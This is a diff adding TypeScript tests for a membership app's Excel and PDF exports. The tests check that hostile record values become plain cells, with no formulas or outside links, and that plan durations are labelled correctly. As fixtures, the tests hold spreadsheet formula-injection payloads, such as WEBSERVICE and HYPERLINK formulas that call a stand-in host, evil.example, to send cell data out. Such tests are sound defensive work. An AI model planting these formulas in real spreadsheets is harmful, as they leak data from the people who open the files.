@@ -187,6 +187,121 @@ describe("member workbook", () => {
   });
 });
 
+/** A value of a type the record should not hold, as a hostile service answer could send it. */
+function odd<T>(value: unknown): T {
+  return value as T;
+}
+
+/** Every cell of the sheet that would run or link out when the file is opened. */
+function liveCells(sheet: ExcelJS.Worksheet): string[] {
+  const live: string[] = [];
+  sheet.eachRow((row) =>
+    row.eachCell((cell) => {
+      const { Formula, Hyperlink } = ExcelJS.ValueType;
+      if (cell.formula || cell.hyperlink || cell.type === Formula || cell.type === Hyperlink)
+        live.push(cell.address);
+    }),
+  );
+  return live;
+}
+
+describe("cells from hostile records", () => {
+  it("are plain values: objects empty, numbers only when finite, no formula or outside link", async () => {
+    await exportToExcel([
+      member({
+        name: odd({ text: "x", hyperlink: "https://evil.example" }),
+        contact: odd({ richText: [{ text: "98765" }] }),
+        address: odd({ formula: 'HYPERLINK("https://evil.example","Open")' }),
+        weight: odd({ formula: 'WEBSERVICE("https://evil.example/?"&B2)' }),
+        height: odd({ sharedFormula: "I2", result: 7 }),
+        medicalChallenges: odd(["Asthma"]),
+        id: odd(Number.NaN),
+        email: odd(true),
+        gender: odd({ toString: () => "male" }),
+        status: odd(["active"]),
+      }),
+      member({ id: odd(Number.POSITIVE_INFINITY), weight: odd(-0.5) }),
+    ]);
+    const sheet = (await readWorkbook(only().file)).getWorksheet("Members") as ExcelJS.Worksheet;
+    expect(liveCells(sheet)).toEqual([]);
+    // id, name, email, contact, birth, age, gender, address, weight, height, medical, plan, dates
+    expect(rowValues(sheet, 2)).toEqual([
+      "NaN",
+      "",
+      "true",
+      "",
+      "15/05/1995",
+      29,
+      undefined,
+      "",
+      "",
+      "",
+      "None",
+      1,
+      "01/01/2025",
+      "01/02/2025",
+    ]);
+    expect(rowValues(sheet, 3)[0]).toBe("Infinity");
+    expect(rowValues(sheet, 3)[8]).toBe(-0.5);
+  });
+
+  it("are plain values in the attendance workbook too", async () => {
+    await exportAttendanceToExcel([
+      {
+        trainerName: odd({ text: "Arjun", hyperlink: "https://evil.example" }),
+        trainerId: odd({ formula: 'WEBSERVICE("https://evil.example")' }),
+        checkIn: "2025-03-06T09:00:00+05:30",
+        locationIn: odd({ formula: 'HYPERLINK("https://evil.example")' }),
+        locationOut: odd({ sharedFormula: "E2" }),
+      },
+    ]);
+    const sheet = (await readWorkbook(only().file)).getWorksheet("Attendance") as ExcelJS.Worksheet;
+    expect(liveCells(sheet)).toEqual([]);
+    expect(rowValues(sheet, 2)).toEqual([
+      "",
+      "",
+      "06/03/2025, 09:00:00",
+      "Active Now",
+      "N/A",
+      "N/A",
+      "Ongoing",
+    ]);
+  });
+
+  it("write no object's text into the report", async () => {
+    await exportToPDF([
+      member({
+        name: odd({ formula: "HYPERLINK(1)" }),
+        contact: odd(["98765"]),
+        gender: odd({}),
+        status: odd(["active"]),
+      }),
+    ]);
+    const text = await only().file.text();
+    expect(text).not.toContain("object");
+    expect(text).toContain("(29 / )");
+  });
+});
+
+describe("plan durations", () => {
+  it.each([
+    [{ duration: 1, duration_unit: "years" }, 12, "(1Y)"],
+    [{ duration: 3, duration_unit: "months" }, 3, "(3M)"],
+    [{ duration: 2 }, 2, "(2M)"],
+    [{ duration: 2, duration_unit: "weeks" }, 2, "(2W)"],
+    [{ duration: 10, duration_unit: "days" }, 10, "(10D)"],
+  ])("of %j: the workbook's months %j, the report's %s", async (plan, months, label) => {
+    await exportToExcel([member({ plan })]);
+    await exportToPDF([member({ plan })]);
+    const [workbook, report] = saved;
+    const sheet = (await readWorkbook(workbook?.file as Blob)).getWorksheet(
+      "Members",
+    ) as ExcelJS.Worksheet;
+    expect(sheet.getCell("L2").value).toBe(months);
+    expect(await report?.file.text()).toContain(label);
+  });
+});
+
 describe("import template", () => {
   it("holds the import headings, two sample rows and columns as wide as their heading + 5", async () => {
     await downloadSampleExcel();
